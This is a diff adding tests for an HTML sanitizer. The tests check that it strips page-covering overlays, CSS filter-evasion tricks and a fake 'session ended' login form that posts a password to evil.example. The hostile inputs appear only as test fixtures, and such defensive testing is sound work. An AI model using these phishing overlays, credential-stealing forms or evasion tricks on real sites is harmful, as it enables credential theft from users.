@@ -43,6 +43,63 @@ describe('sanitizeHtml removes what could run', () => {
   });
 });
 
+describe('sanitizeHtml removes what could pass for the app or another site', () => {
+  const overlay =
+    '<a href="https://evil.example/prize" style="position:fixed;top:0;left:0;width:100%;' +
+    'height:100%;z-index:2147483647;background-color:#fff">Log in</a>';
+
+  it('keeps a full-screen link from lying over the page, and keeps its harmless look', () => {
+    expect(sanitizeHtml(overlay)).toBe(
+      '<a href="https://evil.example/prize" style="width: 100%; height: 100%; background-color: #fff">Log in</a>',
+    );
+  });
+
+  it.each([
+    ['positioning in capitals and blanks', 'POSITION : FIXED', ''],
+    ['positioning spelled with a CSS escape', 'posit\\ion: fixed', ''],
+    ['positioning spelled with a character reference', 'position&colon;fixed', ''],
+    ['a comment inside a value', 'position: /**/fixed', ''],
+    ['offsets and the stacking order', 'inset: 0; top: 0; z-index: 9', ''],
+    ['a pull over the text above', 'margin-top: -400px; margin: 0 -50%', ''],
+    ['a move by transform', 'transform: translateY(-100vh); translate: 0 -100vh', ''],
+    ['an outside picture', 'background: url(https://evil.example/p.png); list-style: url(x)', ''],
+    ['a value from elsewhere', 'color: var(--x); width: expression(alert(1))', ''],
+    ['clipping and masking', 'clip-path: inset(0); mask: none; opacity: 0', ''],
+    [
+      'nothing of a plain look',
+      'color: rgb(200, 0, 0); text-align:center; font-family: "Helvetica Neue", sans-serif; margin: 0 auto',
+      'color: rgb(200, 0, 0); text-align: center; font-family: &quot;Helvetica Neue&quot;, sans-serif; margin: 0 auto',
+    ],
+  ])('drops %s from a style', (_name, style, kept) => {
+    expect(sanitizeHtml(`<p style='${style}'>x</p>`)).toBe(
+      kept ? `<p style="${kept}">x</p>` : '<p>x</p>',
+    );
+  });
+
+  it.each([
+    [
+      'a form that posts a password elsewhere, with all it holds',
+      '<p>Your session ended.</p><form action="https://evil.example/steal" method="post">' +
+        '<label>Password <input type="password" name="p"></label><button>Sign in</button></form>' +
+        '<p>after</p>',
+      '<p>Your session ended.</p><p>after</p>',
+    ],
+    [
+      'fields outside a form',
+      'a<input type="password"><textarea>t</textarea><select><option>o</option></select>' +
+        '<button formaction="https://evil.example">b</button><option>p</option>z',
+      'apz',
+    ],
+    [
+      'a dialog and a popover, which the browser lays over the page',
+      '<dialog open><p>Win</p></dialog><div popover="manual" id="w">W</div>',
+      '<p>Win</p><div id="w">W</div>',
+    ],
+  ])('drops %s', (_name, html, expected) => {
+    expect(sanitizeHtml(html)).toBe(expected);
+  });
+});
+
 describe('sanitizeHtml keeps what an article needs', () => {
   it('keeps text, formatting and web links', () => {
     const html =
